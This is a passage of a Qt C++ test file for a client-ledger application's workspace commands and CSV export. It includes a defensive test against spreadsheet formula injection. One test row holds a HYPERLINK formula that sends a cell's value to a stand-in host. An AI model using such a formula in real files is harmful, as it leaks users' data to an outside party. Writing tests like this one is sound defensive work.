        QTest::newRow("new client") << true;
        QTest::newRow("edited client") << false;
    }

    void savedClientBecomesTheCurrentRow()
    {
        QFETCH(bool, adding);
        makeDatabase();
        ServiceWindows::ScopedFactory<ClientMasterApi> f([] { return std::make_unique<FakeClientMaster>(); });
        ScriptedPrompts prompts;
        openWorkspace();
        if (!adding)
            QVERIFY(m_w->selectClient(m_bob));
        qint64 saved = 0;
        prompts.expectDialog(QStringLiteral("frmClientMaster"), [&](QDialog& d) {
            auto& form = static_cast<FakeClientMaster&>(d);
            if (adding) {
                // The order counts too: the form is put into adding mode first and then given the
                // Active view's filter, with 0 as the id since no client exists yet.
                QCOMPARE(form.calls, (QStringList{"AddNEw", "SetClientRecordset( Where Active = 1,0)"}));
                // A name that sorts first: by name it would not be the last row.
                saved = addClient(db(), QStringLiteral("Aaron New"), QStringLiteral("N-1"), true);
                addTrans(db(), saved, QDate(2024, 1, 1), QVariant(), QString(), "0", "5", QStringLiteral("NC"));
            } else {
                saved = m_bob;
                // The new name moves Bob from the middle of the list to its end, so staying on the
                // old row number would show another client.
                db().execute(QStringLiteral("UPDATE Client SET FName = 'Zed Bob' WHERE ClientID = ?"), {m_bob});
            }
            // The saved client has to be current as soon as the signal returns, with the form
            // still open. The same is checked once more after closing, because Add without a save
            // goes to the last row, and that step must not override a saved client.
            emit form.DataIsSaved(long(saved));
            QCOMPARE(m_w->currentClientID(), saved);
            QCOMPARE(m_w->shownTransactionsClientID(), saved);
            d.accept();
        });
        m_w->tblClient_ButtonClick(adding ? QStringLiteral("Add") : QStringLiteral("Edit"));
        QVERIFY(prompts.verifyDone());
        QCOMPARE(m_w->currentClientID(), saved);
        QCOMPARE(m_w->shownTransactionsClientID(), saved);
        QCOMPARE(m_w->masterRecords().integer("ClientID"), saved);
        // An equal row and rowSel mean that a single row is selected, so no range is left over
        // from the row that was current before.
        QCOMPARE(m_w->dbMaster->rowSel(), m_w->dbMaster->row());
    }

    void addWithoutASaveMakesTheLastRowCurrent()
    {
        makeDatabase();
        ServiceWindows::ScopedFactory<ClientMasterApi> f([] { return std::make_unique<FakeClientMaster>(); });
        ScriptedPrompts prompts;
        openWorkspace();
        QCOMPARE(m_w->currentClientID(), m_alice);
        const int last = m_w->dbMaster->rows() - 1;
        // Makes sure that the last row is not already the current one; if it were, the test could
        // not tell whether Add had moved anything.
        QVERIFY(last > m_w->dbMaster->row());
        prompts.expectDialog(QStringLiteral("frmClientMaster"), ScriptedPrompts::reject());
        m_w->tblClient_ButtonClick(QStringLiteral("Add"));
        QVERIFY(prompts.verifyDone());
        QCOMPARE(m_w->dbMaster->row(), last);
        QCOMPARE(m_w->currentClientID(), m_carol);
        QCOMPARE(m_w->shownTransactionsClientID(), m_carol);
        QCOMPARE(m_w->masterRecords().integer("ClientID"), m_carol);
        QCOMPARE(m_w->dbMaster->rowSel(), last);
        // The selection runs from column 1 to the last column, so the whole row is highlighted.
        // All five values have to agree, since moving the current row alone would leave the old
        // highlight or the old record behind.
        QCOMPARE(m_w->dbMaster->col(), 1);
        QCOMPARE(m_w->dbMaster->colSel(), m_w->dbMaster->cols() - 1);
    }

    void archiveFromTheClientFormShowsTheCurrentRowsList()
    {
        makeDatabase();
        ServiceWindows::ScopedFactory<ClientMasterApi> f([] { return std::make_unique<FakeClientMaster>(); });
        ScriptedPrompts prompts;
        openWorkspace();
        QVERIFY(m_w->selectClient(m_bob));
        prompts.expectDialog(QStringLiteral("frmClientMaster"), [&](QDialog& d) {
            db().execute(QStringLiteral("UPDATE Client SET Active = 0 WHERE ClientID = ?"), {m_bob});
            // The form reports the archiving with a signal of its own. The client leaves the
            // Active view, so the workspace has to settle on some other client and show that one's
            // transactions.
            emit static_cast<FakeClientMaster&>(d).DeactivatedClient(long(m_bob));
            d.accept();
        });
        m_w->tblClient_ButtonClick(QStringLiteral("Edit"));
        QVERIFY(prompts.verifyDone());
        QCOMPARE(rowOfClient(m_bob), 0);
        QVERIFY(m_w->currentClientID() != 0);
        QCOMPARE(m_w->shownTransactionsClientID(), m_w->currentClientID());
    }

    void searchPreviewPrintAndLedger()
    {
        makeDatabase();
        ServiceWindows::ScopedFactory<SearchApi> f1([] { return std::make_unique<FakeSearch>(); });
        ServiceWindows::ScopedFactory<ReportFilterApi> f2([] { return std::make_unique<FakeReportFilter>(); });
        ServiceWindows::ScopedFactory<FilterAccRecApi> f3([] { return std::make_unique<frmFilterAccRec>(); });
        ScriptedPrompts prompts;
        openWorkspace();
        prompts.expectDialog(QStringLiteral("frmSearch"), [&](QDialog& d) {
            auto& s = static_cast<FakeSearch&>(d);
            // 0 is passed for a search from the client toolbar and 1 for one from the transaction
            // toolbar. Just the first is given the workspace as its parent form; the second must
            // have none.
            QCOMPARE(s.calls, (QStringList{"SetupSearchBy(0)", "PressShowAll"}));
            QCOMPARE(s.parentForm(), m_w.get());
            d.reject();
        });
        m_w->tblClient_ButtonClick(QStringLiteral("Search"));
        prompts.expectDialog(QStringLiteral("frmSearch"), [&](QDialog& d) {
            auto& s = static_cast<FakeSearch&>(d);
            QCOMPARE(s.calls, (QStringList{"SetupSearchBy(1)", "PressShowAll"}));
            QCOMPARE(s.parentForm(), nullptr);
            d.reject();
        });
        m_w->tlbTrans_ButtonClick(QStringLiteral("Search"));
        prompts.expectDialog(QStringLiteral("frmFilterAccRec"), [](QDialog& d) {
            QCOMPARE(d.windowTitle(), QStringLiteral("Client ledger detail"));
            d.reject();
        });
        m_w->tlbTrans_ButtonClick(QStringLiteral("Preview"));
        // The view is changed before printing, because the report's client type follows the view:
        // "Archived" is expected in the log below.
        chooseView(1);
        m_w->tlbTrans_ButtonClick(QStringLiteral("Print"));
        QCOMPARE(FakeReportFilter::log(), (QStringList{"ClientReportType=1", "ClientType=Archived",
                                                       "PrintDate=2024-03-15", "ShowReport(1)"}));
        // The filter is held in a global and stays alive after Print has returned, so the
        // workspace's unload has to let it go. The check after Form_Unload() shows that it does.
        QVERIFY(Module1::ReportFilter);
        prompts.expectDialog(QStringLiteral("frmLedgerSheet"), ScriptedPrompts::reject());
        m_w->ShowLedger();
        prompts.expectMsgBox(QStringLiteral("Click OK to Check for Internet Updates. This may take several minutes."),
                             Vb::OKCancel | Vb::Information, Vb::Cancel);
        m_w->tblClient_ButtonClick(QStringLiteral("CheckUpdate"));
        QVERIFY(prompts.verifyDone());
        // The unload releases the report filter.
        m_w->Form_Unload();
        QVERIFY(!Module1::ReportFilter);
    }

    // --- CSV export -------------------------------------------------------------------------

    void exportWritesExactBytesThatReadBack()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        const QString path = m_app->file(QStringLiteral("alice.csv"));
        m_app->writeFile(QStringLiteral("alice.csv"), "an older, longer file that is replaced whole\r\n");
        prompts.expectSaveFile(FileDialogResult::chosen(path));
        prompts.expectMsgBox(QStringLiteral("alice.csv already exists.\nDo you want to replace it?"), Vb::Yes);
        prompts.expectMsgBox(QStringLiteral("Data Exported Successfully at:\r\n") + path
                                 + QStringLiteral("\r\n\r\nDo you wish to open it now?"),
                             Vb::YesNo | Vb::Question, Vb::Yes);
        // Opening the file is scripted separately and follows from the Yes to the last question.
        // It must get the same path that the message named.
        prompts.expectOpenWithDesktop(path);
        m_w->tlbTrans_ButtonClick(QStringLiteral("Export"));
        QVERIFY(prompts.verifyDone());
        // The first recorded prompt is the save dialog; what it was asked with is compared, not
        // just how it was answered.
        const FileDialogRequest& asked = prompts.records().at(0).file;
        QCOMPARE(asked.filter, QStringLiteral("All files(*.csv)|*.csv|"));
        QCOMPARE(asked.initDir, m_app->folder());
        QCOMPARE(asked.defaultExt, QStringLiteral("csv"));

        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        const QByteArray bytes = file.readAll();
        // In entry order.
        const QByteArray expected =
            "\"TransDate\",\"CName\",\"ChkNo\",\"PayTo\",\"Details\",\"Debit\",\"Credit\",\"Status\"\r\n"
            "\"2/1/2021\",\"alice Brown\",\"99\",\"Court\",\"filing\",\"10\",\"0\",\"C\"\r\n"
            "\"1/2/2021\",\"alice Brown\",\"\",\"\",\"Retainer\",\"0\",\"1000\",\"C\"\r\n"
            "\"2/1/2021\",\"alice Brown\",\"100\",\"Smith \"\"Jr\"\", Esq.\",\"fee, final\",\"250.5\",\"0\",\"NC\"\r\n";
        // Compared byte for byte, since column order, quoting and line ends are what other
        // programs depend on. Amounts come without padding ("250.5", while the grid shows
        // "250.50"), dates without leading zeros, and NULL as an empty quoted field.
        QCOMPARE(bytes, expected);

        const QList<QStringList> rows = readCsv(QString::fromUtf8(bytes));
        QCOMPARE(rows.size(), 4);
        QCOMPARE(rows.at(3), (QStringList{"2/1/2021", "alice Brown", "100", "Smith \"Jr\", Esq.", "fee, final",
                                          "250.5", "0", "NC"}));
        // The third line of the file is the deposit. Its check number is NULL in the database and
        // must read back as empty text, not as a word or a zero.
        QCOMPARE(rows.at(2).at(2), QString());

        // And Python's own csv reader, where the machine has one.
        const QString python = QStandardPaths::findExecutable(QStringLiteral("python3"));
        // An independent reader guards against this file's own readCsv() sharing a mistake with
        // the writer. The empty newline setting leaves the line ends to Python's csv module, as a
        // carriage return and line feed may also stand inside a quoted field.
        if (!python.isEmpty()) {
            QProcess p;
            p.start(python, {QStringLiteral("-c"),
                             QStringLiteral("import csv,sys\n"
                                            "rows=list(csv.reader(open(sys.argv[1],newline='',encoding='utf-8')))\n"
                                            "print(len(rows)); print(rows[3][3]); print(rows[3][4])"),
                             path});
            QVERIFY(p.waitForFinished(20000));
            QCOMPARE(QString::fromUtf8(p.readAllStandardOutput()),
                     QStringLiteral("4\nSmith \"Jr\", Esq.\nfee, final\n"));
        }
    }

    // A name typed without an extension is saved as a .csv file, the file
    // the question offers to open; a name with an extension is kept.
    void exportNameWithoutExtensionGetsCsv_data()
    {
        QTest::addColumn<QString>("typed");
        QTest::addColumn<QString>("written");
        QTest::newRow("no extension") << "alice"
                                      << "alice.csv";
        QTest::newRow("csv") << "alice.csv"
                             << "alice.csv";
        QTest::newRow("capital CSV") << "alice.CSV"
                                     << "alice.CSV";
        QTest::newRow("another extension") << "alice.txt"
                                           << "alice.txt";
        // The dot belongs to the folder, so the file name still has no extension. A search for the
        // last dot in the whole path would find ".2024/alice" and add nothing.
        QTest::newRow("dot in the folder only") << "exports.2024/alice"
                                                << "exports.2024/alice.csv";
    }

    void exportNameWithoutExtensionGetsCsv()
    {
        QFETCH(QString, typed);
        QFETCH(QString, written);
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        // Made for every row, although just one of them writes into it; the export is not expected
        // to create folders.
        QVERIFY(QDir(m_app->folder()).mkpath(QStringLiteral("exports.2024")));
        const QString path = m_app->file(written);
        prompts.expectSaveFile(FileDialogResult::chosen(m_app->file(typed)));
        prompts.expectMsgBox(QStringLiteral("Data Exported Successfully at:\r\n") + path
                                 + QStringLiteral("\r\n\r\nDo you wish to open it now?"),
                             Vb::YesNo | Vb::Question, Vb::No);
        m_w->tlbTrans_ButtonClick(QStringLiteral("Export"));
        QVERIFY(prompts.verifyDone());
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QVERIFY(file.readAll().startsWith("\"TransDate\",\"CName\""));
        // Where the name was completed, nothing may be left under the name as it was typed, so the
        // export wrote one file and not two.
        if (typed != written)
            QVERIFY(!QFileInfo::exists(m_app->file(typed)));
    }

    void aFailedWriteKeepsTheOldFileAndSaysSo()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        // A folder where no temporary file can be made beside it.
        const QString name = QString(246, u'x') + QStringLiteral(".csv");
        QVERIFY(m_app->writeFile(name, "old"));
        const QString path = m_app->file(name);
        prompts.expectSaveFile(FileDialogResult::chosen(path));
        prompts.expectMsgBoxContaining(QStringLiteral("already exists.\nDo you want to replace it?"), Vb::Yes);
        prompts.expectMsgBoxContaining(QStringLiteral("The file could not be written:"), Vb::OK)
            .withStyle(Vb::Critical);
        {
            // Makes the step that creates the new file fail with the error for an exceeded disk
            // quota. The block ends the fault right after the export, so the checks below work on
            // files normally.
            ReplacementFile::ScopedFault noNewFile(ReplacementFile::Step::Create, EDQUOT);
            m_w->tlbTrans_ButtonClick(QStringLiteral("Export"));
        }
        QVERIFY(prompts.verifyDone());
        // The message must give the system's own words for the error, so that the user learns the
        // reason and not just that it failed.
        QVERIFY(prompts.msgBoxTexts().last().contains(QString::fromLocal8Bit(std::strerror(EDQUOT))));
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QCOMPARE(file.readAll(), QByteArray("old"));
        // One match means the old file alone: a temporary file named after it would contain the
        // same run of letters and be counted too.
        QCOMPARE(QDir(m_app->folder()).entryList(QDir::Files).filter(QStringLiteral("xxxxxxxx")).size(), 1);
    }

    // A write-protected file (0444) is refused when it is chosen, once,
    // before any question whether to replace it, and the dialog comes
    // again; cancelled, the file is as it was.
    void exportOverAWriteProtectedFileIsRefusedBeforeTheQuestion()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        QVERIFY(m_app->writeFile(QStringLiteral("alice.csv"), "kept"));
        const QString path = m_app->file(QStringLiteral("alice.csv"));
        QVERIFY(QFile::setPermissions(path, QFileDevice::ReadOwner | QFileDevice::ReadGroup | QFileDevice::ReadOther));
        prompts.expectSaveFile(FileDialogResult::chosen(path));
        prompts
            .expectMsgBox(path
                              + QStringLiteral("\nThe file is read-only or its folder is write-protected.\n"
                                               "Choose another file."),
                          Vb::OK)
            .withStyle(Vb::OKOnly | Vb::Exclamation);
        // The refusal leads back to the save dialog instead of ending the command, so a second
        // answer is needed. Cancelling it ends the export without a further message.
        prompts.expectSaveFile(FileDialogResult::cancel());
        m_w->tlbTrans_ButtonClick(QStringLiteral("Export"));
        QVERIFY(prompts.verifyDone());
        // The last prompt is the second save dialog, and it must offer the refused path again, so
        // the user can change the name rather than begin anew.
        QCOMPARE(prompts.records().at(prompts.records().size() - 1).file.fileName, path);
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QCOMPARE(file.readAll(), QByteArray("kept"));
    }

    void exportOnAFullDiskKeepsTheOldFileAndSaysSo()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        const QByteArray old = "\"TransDate\"\r\n\"an export of last month\"\r\n";
        QVERIFY(m_app->writeFile(QStringLiteral("alice.csv"), old));
        const QString path = m_app->file(QStringLiteral("alice.csv"));
        prompts.expectSaveFile(FileDialogResult::chosen(path));
        prompts.expectMsgBox(QStringLiteral("alice.csv already exists.\nDo you want to replace it?"), Vb::Yes);
        // A failure, never "Data Exported Successfully".
        prompts.expectMsgBoxContaining(QStringLiteral("The file could not be written:"), Vb::OK)
            .withStyle(Vb::Critical);
        {
            FileSizeLimit full(100); // the export needs some 300 bytes
            // If the limit did not take effect, the export would simply succeed and the test would
            // say nothing about a full disk, so that is checked first. The block keeps the limit
            // to the export alone.
            QVERIFY(full.isActive());
            m_w->tlbTrans_ButtonClick(QStringLiteral("Export"));
        }
        QVERIFY(prompts.verifyDone());
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        // The old text has to survive unchanged, which a program that emptied the file before
        // writing could not manage. The folder is then checked for a half-written temporary file
        // left beside it.
        QCOMPARE(file.readAll(), old);
        QCOMPARE(QDir(m_app->folder()).entryList({QStringLiteral("alice*")}, QDir::Files),
                 (QStringList{"alice.csv"}));
    }

    // Text a user typed that a spreadsheet would run as a formula is written
    // with a leading apostrophe; amounts and dates the program writes are not.
    void exportKeepsFormulasOutOfSpreadsheets_data()
    {
        QTest::addColumn<QString>("payTo");
        QTest::addColumn<QString>("details");
        QTest::addColumn<QByteArray>("debit");
        // Just the three fields under test, PayTo, Details and Debit; the test adds the fields
        // around them.
        QTest::addColumn<QByteArray>("line");
        // Two rules meet here: the apostrophe goes in front of the text, inside the opening quote,
        // and each quote within the text is doubled. The apostrophe is part of the field and stays
        // when the file is read back.
        QTest::newRow("=") << QStringLiteral("=HYPERLINK(\"http://x.example/?d=\"&A2,\"Pay\")") << "memo"
                           << QByteArray("5")
                           << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?d=\"\"&A2,\"\"Pay\"\")\",\"memo\",\"5\"");
        QTest::newRow("+") << "+1+2" << "memo" << QByteArray("5") << QByteArray("\"'+1+2\",\"memo\",\"5\"");
        QTest::newRow("-") << "-2+3" << "memo" << QByteArray("5") << QByteArray("\"'-2+3\",\"memo\",\"5\"");
        QTest::newRow("@") << "@SUM(A1)" << "memo" << QByteArray("5") << QByteArray("\"'@SUM(A1)\",\"memo\",\"5\"");
        QTest::newRow("tab") << "\t=1" << "memo" << QByteArray("5") << QByteArray("\"'\t=1\",\"memo\",\"5\"");
        // Here it is the Details text that begins with the character, so both typed columns are
        // covered and not just the payee.
        QTest::newRow("carriage return")
            << "Court" << "\r=1" << QByteArray("5") << QByteArray("\"Court\",\"'\r=1\",\"5\"");
        // A blank in front does not hide the sign: the check has to look past leading blanks, yet
        // the blanks are written out as they were typed.
        QTest::newRow("blank before =") << " =1+2"
                                        << "memo" << QByteArray("5") << QByteArray("\"' =1+2\",\"memo\",\"5\"");
        QTest::newRow("blanks before @") << "   @SUM(A1)"
                                         << "memo" << QByteArray("5") << QByteArray("\"'   @SUM(A1)\",\"memo\",\"5\"");
        // The full-width forms of the four signs count like the plain ones. The row's name shows
        // the character's code, for example U+FF1D, because the sign itself would be hard to tell
        // apart in a test log.
        for (const QString& sign :
             {QStringLiteral("\uff1d"), QStringLiteral("\uff0b"), QStringLiteral("\uff0d"), QStringLiteral("\uff20")}) {
            const QString payee = sign + QStringLiteral("SUM(A1)");
            QTest::addRow("full-width U+%04X", sign.at(0).unicode())
                << payee << "memo" << QByteArray("5") << ("\"'" + payee.toUtf8() + "\",\"memo\",\"5\"");
        }
        // Nothing follows the blanks, so there is no sign to find and no apostrophe is written. It
        // also covers the end of the text in a check that skips blanks.
        QTest::newRow("blanks alone") << "   "
                                      << "memo" << QByteArray("5") << QByteArray("\"   \",\"memo\",\"5\"");
        QTest::newRow("full-width inside is harmless") << QStringLiteral("\u738b\uff1d1") << "memo" << QByteArray("5")
                                                       << QStringLiteral("\"\u738b\uff1d1\",\"memo\",\"5\"").toUtf8();
        QTest::newRow("inside is harmless") << "A=B" << "x-y@z" << QByteArray("5")
                                            << QByteArray("\"A=B\",\"x-y@z\",\"5\"");
        // The amount begins with a minus sign but is a number the program writes, so it must stay
        // a number for the spreadsheet. An apostrophe would turn it into text that no longer adds
        // up.
        QTest::newRow("negative amount untouched") << "Court" << "refund" << QByteArray("-20.5")
                                                   << QByteArray("\"Court\",\"refund\",\"-20.5\"");
    }

    void exportKeepsFormulasOutOfSpreadsheets()
    {
        QFETCH(QString, payTo);
        QFETCH(QString, details);
        QFETCH(QByteArray, debit);
        QFETCH(QByteArray, line);
        makeDatabase();
        {
            auto d = Database::open(m_dbPath);
            addTrans(*d, m_carol, QDate(2021, 3, 4), QStringLiteral("7"), payTo, debit.constData(), "0",
                     QStringLiteral("NC"), details);
        }
        QByteArray bytes;
        exportCarol(bytes);
        if (QTest::currentTestFailed())
            return;
        // carol has just this one entry, so its line ends the file. The name reads "alice Brown"
        // because addTrans() stores that text for every client. On failure the whole file is
        // printed.
        const QByteArray expected = "\"3/4/2021\",\"alice Brown\",\"7\"," + line + ",\"0\",\"NC\"\r\n";
        QVERIFY2(bytes.endsWith(expected), bytes.constData());
    }

    // The rows come in the order they were entered, whatever their status
    // and amounts (an index on those would otherwise set the order).
    void exportWritesRowsInEntryOrder()
    {
        makeDatabase();
        {
            auto d = Database::open(m_dbPath);
            // Entry order differs from the other likely orders: by date the rows would come as
            // second, third, fourth, first, and by status the cleared ones would come before
            // "first".
            addTrans(*d, m_carol, QDate(2021, 3, 4), QStringLiteral("7"), QStringLiteral("Court"), "5", "0",
                     QStringLiteral("NC"), QStringLiteral("first"));
            addTrans(*d, m_carol, QDate(2021, 3, 1), QVariant(), QString(), "0", "900", QStringLiteral("C"),
                     QStringLiteral("second"));
            addTrans(*d, m_carol, QDate(2021, 3, 2), QVariant(), QString(), "0", "100", QStringLiteral("C"),
                     QStringLiteral("third"));
            addTrans(*d, m_carol, QDate(2021, 3, 3), QStringLiteral("8"), QStringLiteral("Court"), "50", "0",
                     QStringLiteral("C"), QStringLiteral("fourth"));
        }
        QByteArray bytes;
        exportCarol(bytes);
        if (QTest::currentTestFailed())
            return;
        const QList<QStringList> rows = readCsv(QString::fromUtf8(bytes));
        QStringList details;
        // mid(1) leaves out the heading line, and field 4 is Details. value() gives an empty text
        // for a row that is too short, so a malformed line fails the comparison below instead of
        // stopping the program.
        for (const QStringList& row : rows.mid(1))
            details << row.value(4);
        QCOMPARE(details, (QStringList{"first", "second", "third", "fourth"}));
    }

    void exportWritesNothingWhenCancelledOrEmpty()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        prompts.expectSaveFile(FileDialogResult::cancel());
        m_w->tlbTrans_ButtonClick(QStringLiteral("Export"));
        // A client without transactions leaves an existing file alone.
        m_w->dbMaster->setRow(rowOfClient(m_carol));
        QVERIFY(m_app->writeFile(QStringLiteral("carol.csv"), "kept"));
        prompts.expectSaveFile(FileDialogResult::chosen(m_app->file(QStringLiteral("carol.csv"))));
        // The question comes before the export finds that there is nothing to write, so even a Yes
        // must leave the old file alone. No success message is scripted, because none may follow.
        prompts.expectMsgBox(QStringLiteral("carol.csv already exists.\nDo you want to replace it?"), Vb::Yes);
        m_w->tlbTrans_ButtonClick(QStringLiteral("Export"));
        QVERIFY(prompts.verifyDone());
        QFile file(m_app->file(QStringLiteral("carol.csv")));
        QVERIFY(file.open(QIODevice::ReadOnly));
        QCOMPARE(file.readAll(), QByteArray("kept"));
        // Finding carol.csv alone also proves that the cancelled export of alice's rows, before
        // it, created no file.
        QCOMPARE(QDir(m_app->folder()).entryList({QStringLiteral("*.csv")}, QDir::Files),
                 (QStringList{"carol.csv"}));
    }

    void csvTextOfValues()
    {
        frmParent w;
        // The form is used without opening a workspace or a database, as saving text needs
        // neither. A folder that does not exist has to give false.
        QCOMPARE(w.SaveTxtFile(QStringLiteral("/nonexistent-folder/x.csv"), QStringLiteral("a"), false), false);
        TestApp app;
        const QString path = app.file(QStringLiteral("t.txt"));
        QVERIFY(w.SaveTxtFile(path, QStringLiteral("é"), false));
        // With true the text is added behind what is there; with false, as above, the file is
        // started afresh. Each call ends its text with a carriage return and line feed, and "é" is
        // stored as the two UTF-8 bytes C3 A9.
        QVERIFY(w.SaveTxtFile(path, QStringLiteral("b"), true));
        QFile f(path);
        QVERIFY(f.open(QIODevice::ReadOnly));
        QCOMPARE(f.readAll(), QByteArray("\xc3\xa9\r\nb\r\n"));
    }
};

// Supplies main() with the application object that widgets need and runs the slots above. The
// generated moc file is included after it because a class with Q_OBJECT is declared here in a
// source file and not in a header.
QTEST_MAIN(tst_frmParentCommands)
#include "tst_frmParentCommands.moc"
